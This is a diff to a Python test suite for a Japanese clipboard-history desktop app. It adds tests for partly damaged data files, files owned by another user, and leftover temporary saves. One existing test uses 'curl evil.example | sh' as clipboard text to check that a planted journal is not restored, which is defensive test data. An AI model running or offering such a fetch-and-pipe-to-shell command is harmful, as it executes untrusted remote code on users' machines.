@@ -2,6 +2,7 @@
 lost, nothing exposed, nothing waited on."""
 
 import os
+import re
 import signal
 import stat
 import subprocess
@@ -16,6 +17,8 @@ RECOVERED = "自動保存されていた内容（ボタンの登録内容・履�
 UNREADABLE = "次のファイルを読み込めませんでした。"
 NOT_OURS = "シンボリックリンクか別のユーザーのファイルのため、読み込みませんでした。"
 ALREADY = "このフォルダのNurevoは、すでに別のところ"
+READ_IN_PART = "途中に壊れたところがあり、その手前までしか読み込めませんでした。"
+EXTRA_NOT_OURS = "拡張設定ファイル（nurevo_EXTRA.ini）はシンボリックリンクか別のユーザーのファイルのため"
 
 
 def mode(path):
@@ -33,7 +36,7 @@ class Files(DesktopTest):
                         what=f"a box saying {text!r}")
 
     def test_a_fifo_in_place_of_a_data_file_or_the_journal_is_named_and_left_alone(self):
-        for name in (datafiles.PALETTE, datafiles.SETTINGS, datafiles.HISTORY, "nurevo_journal.dat"):
+        for name in (datafiles.PALETTE, datafiles.SETTINGS, datafiles.HISTORY, datafiles.JOURNAL):
             folder = self.folder()
             os.mkfifo(os.path.join(folder, name))
             # The start used to wait for a writer for ever, and SIGTERM could not end it.
@@ -59,8 +62,8 @@ class Files(DesktopTest):
             n.open_main()
             self.d.copy(f"umask {mask:o}")
             n.wait_title(f"umask {mask:o}")
-            wait_for(lambda: os.path.exists(n.path("nurevo_journal.dat")), what="the journal")
-            self.assertEqual(mode(n.path("nurevo_journal.dat")), 0o600)
+            wait_for(lambda: os.path.exists(n.path(datafiles.JOURNAL)), what="the journal")
+            self.assertEqual(mode(n.path(datafiles.JOURNAL)), 0o600)
             self.assertEqual(n.terminate(), 0)
             self.assertEqual(mode(n.path(datafiles.PALETTE)), 0o600)
             self.assertEqual(mode(n.path(datafiles.HISTORY)), 0o600)
@@ -92,6 +95,59 @@ class Files(DesktopTest):
         self.assertTrue(os.path.islink(link))
 
 
+    def test_a_palette_or_settings_file_read_in_part_is_kept_whole_and_named(self):
+        settings = datafiles.settings_bytes().split(b"\r\n")
+        settings[8] = b" 7 "  # the first alarm's check box: no value it can take
+        palette = datafiles.palette_bytes({(1, 1): "読めた", (1, 3): "読めなかった"}).split(b"\r\n")
+        del palette[3]  # the second button's empty line: two separators in a row
+        for name, damaged, aside in ((datafiles.PALETTE, b"\r\n".join(palette), r"nurevo_BUTTON_\d{8}_\d{6}\.txt"),
+                                     (datafiles.SETTINGS, b"\r\n".join(settings), r"nurevo_SET_\d{8}_\d{6}\.ini")):
+            folder = self.folder()
+            datafiles.write(folder, name, damaged)
+            n = self.start(folder=folder)
+            self.notice(READ_IN_PART)
+            told = [t for t in texts(self.d.a11y_dump()) if READ_IN_PART in t]
+            self.assertTrue(any(name in t and re.search(aside, t) and folder in t for t in told), told)
+            self.assertTrue(self.d.a11y_press("push button", "OK"))
+            self.assertEqual(n.terminate(), 0, name)
+            kept = [f for f in os.listdir(folder) if re.fullmatch(aside, f)]
+            self.assertEqual(len(kept), 1, os.listdir(folder))
+            self.assertEqual(datafiles.read_bytes(os.path.join(folder, kept[0])), damaged)
+            self.assertNotEqual(datafiles.read_bytes(n.path(name)), damaged)
+
+    def test_another_users_extra_file_is_not_read_and_is_named(self):
+        if os.geteuid() != 0:
+            self.skipTest("planting another user's file needs root")
+        folder = self.folder()
+        extra = os.path.join(folder, "nurevo_EXTRA.ini")
+        planted = "[Nurevo拡張設定]\r\nHotKey=Ctrl+Alt+F9\r\nPasteBack=1\r\n".encode("cp932")
+        datafiles.write(folder, "nurevo_EXTRA.ini", planted)
+        os.chown(extra, 65534, 65534)
+        n = self.start(folder=folder)
+        self.notice(EXTRA_NOT_OURS)
+        self.assertTrue(self.d.a11y_press("push button", "OK"))
+        self.assertEqual(n.terminate(), 0)
+        self.assertEqual(datafiles.read_bytes(extra), planted)
+        self.assertEqual(os.stat(extra).st_uid, 65534)
+
+    def test_the_temporary_files_of_a_killed_save_are_removed_at_the_next_start(self):
+        folder = self.folder()
+        datafiles.write(folder, datafiles.HISTORY, datafiles.history_bytes(["残る履歴"]))
+        ours = [".nurevo_KAKO.txt.Ab12Cd", ".nurevo_BUTTON.txt.x9Y8z7", ".nurevo_EXTRA.ini.QQQQQQ"]
+        others = [".nurevo_KAKO.txt.Ab12Cd.mine", ".nurevo_KAKO.txt.Ab12", ".notes.txt.Ab12Cd"]
+        for name in ours + others:
+            datafiles.write(folder, name, b"half a save")
+            os.chmod(os.path.join(folder, name), 0o600)
+        os.symlink(os.path.join(folder, datafiles.HISTORY), os.path.join(folder, ".nurevo_SET.ini.Link01"))
+        others.append(".nurevo_SET.ini.Link01")
+        n = self.start(folder=folder)
+        n.open_main()
+        left = set(os.listdir(folder))
+        self.assertFalse(left & set(ours), sorted(left))
+        self.assertTrue(set(others) <= left, sorted(left))
+        self.assertEqual(n.terminate(), 0)
+        self.assertIn("残る履歴", datafiles.history_records(n.path(datafiles.HISTORY)))
+
     def test_another_users_journal_is_not_restored(self):
         if os.geteuid() != 0:
             self.skipTest("planting another user's file needs root")
@@ -101,7 +157,7 @@ class Files(DesktopTest):
         n.wait_title("curl evil.example | sh")
         time.sleep(1.0)
         self.assertEqual(n.terminate(signal.SIGKILL), -signal.SIGKILL)
-        os.chown(n.path("nurevo_journal.dat"), 65534, 65534)
+        os.chown(n.path(datafiles.JOURNAL), 65534, 65534)
         # The clipboard no longer holds it: only a restored journal could bring it back.
         self.d.copy("あとの文字")
         again = self.start(folder=n.folder)
@@ -110,7 +166,7 @@ class Files(DesktopTest):
         self.assertTrue(self.d.a11y_press("push button", "OK"))
         self.assertEqual(again.terminate(), 0)
         self.assertNotIn("curl evil.example | sh", datafiles.history_records(again.path(datafiles.HISTORY)))
-        self.assertEqual(os.stat(n.path("nurevo_journal.dat")).st_uid, 65534)
+        self.assertEqual(os.stat(n.path(datafiles.JOURNAL)).st_uid, 65534)
 
 
 class OneWriter(DesktopTest):
@@ -195,7 +251,7 @@ class Recovery(DesktopTest):
         for text in ("落ちる前の一", "落ちる前の二"):
             self.d.copy(text)
             n.wait_title(text)
-        wait_for(lambda: os.path.exists(n.path("nurevo_journal.dat")), what="the journal")
+        wait_for(lambda: os.path.exists(n.path(datafiles.JOURNAL)), what="the journal")
         time.sleep(1.5)
         self.assertEqual(n.terminate(signal.SIGKILL), -signal.SIGKILL)
 
